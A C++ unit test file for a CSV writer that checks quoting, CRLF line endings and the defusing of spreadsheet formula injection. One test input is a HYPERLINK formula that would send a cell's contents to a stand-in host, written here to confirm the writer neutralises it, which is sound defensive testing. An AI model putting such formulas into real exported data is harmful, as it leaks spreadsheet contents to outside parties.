/*
 * Compares the CSV writer's output byte for byte, first for single cells and then for whole lines
 * appended to one string.
 */
#include "platform/csv.hpp"

#include <gtest/gtest.h>

namespace quorvane::platform {
namespace {

struct CellCase {
  std::string_view value;
  std::string_view written;
};

// The same cases as the page's csvCell: one rule, two writers.
TEST(Csv, CellsAreQuotedAndFormulasDefused) {
  // Quotes are put around a cell even when it is empty, and inner ones are doubled. The apostrophe
  // depends on the first character alone: "=HYPERLINK" gets one, "a=b" and " =x" do not.
  const CellCase cases[] = {
      {"", R"("")"},
      {"alice", R"("alice")"},
      {R"(say "hi")", R"("say ""hi""")"},
      {"a,b\nc", "\"a,b\nc\""},
      {R"x(=HYPERLINK("http://x/?p="&D3))x", R"x("'=HYPERLINK(""http://x/?p=""&D3)")x"},
      {"+1", R"("'+1")"},
      {"-1", R"("'-1")"},
      {"@SUM(A1)", R"x("'@SUM(A1)")x"},
      {"\tx", "\"'\tx\""},
      {"\rx", "\"'\rx\""},
      {"a=b", R"("a=b")"},
      {" =x", R"(" =x")"},
      {"Thérèse", R"("Thérèse")"},
  };
  for (const auto& c : cases) {
    std::string out;
    appendCsvCell(out, c.value);
    EXPECT_EQ(out, c.written) << c.value;
  }
}

TEST(Csv, LinesEndWithCrLf) {
  std::string out;
  appendCsvLine(out, {"username", "groups"});
  appendCsvLine(out, {"alice", "admins;dev"});
  // The semicolon stays inside its cell.
  EXPECT_EQ(out, "\"username\",\"groups\"\r\n\"alice\",\"admins;dev\"\r\n");
  EXPECT_EQ(kCsvByteOrderMark, "\xEF\xBB\xBF");
}

}  // namespace
}  // namespace quorvane::platform
